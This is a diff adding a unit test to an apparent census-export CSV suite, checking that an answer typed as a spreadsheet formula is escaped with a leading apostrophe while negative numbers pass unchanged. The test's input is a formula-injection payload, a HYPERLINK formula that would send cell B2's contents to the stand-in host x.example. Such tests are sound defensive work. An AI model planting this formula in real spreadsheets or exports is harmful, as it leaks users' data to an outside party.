@@ -100,6 +100,22 @@ describe('census export', () => {
     expect(sent()).toBeUndefined();
   });
 
+  it('shares an answer typed as a formula as text, and the numbers of the file as they are', async () => {
+    const { page, sent } = screen();
+    page.templateId.set(8);
+    page.filters.projetId.set(5);
+    void page.loadConnects();
+    const typed = '=HYPERLINK("http://x.example/?d="&B2;"Voir")';
+    sent().req.flush({
+      value: [{ User: { Name: 'Awa' }, CreatedDate: '2026-01-10T09:00:00.000Z', Reponses: [{ QuestionId: 1, Question: { Label: 'Nom' }, Response: typed }, { QuestionId: 2, Question: { Label: 'Écart' }, Response: '-3.86' }], Sales: [{ Category: { Name: 'Savon' }, Quantity: -1 }] }],
+    });
+    await settle();
+    expect(page.table.csv()).toBe(
+      `"No. ";"Auteur";"Date";"Nom";"Écart";"Ventes"\n"1";"Awa";"${local('2026-01-10T09:00:00.000Z')}";"'=HYPERLINK(""http://x.example/?d=""&B2;""Voir"")";"-3.86";"";"Savon";"-1"\n`,
+    );
+    expect(page.table.csvData()[0][3]).toBe(`'${typed}`);
+  });
+
   it('asks an administrator without projects in progress for the templates of project 0', async () => {
     const { page, sent } = screen();
     page.filters.enter();
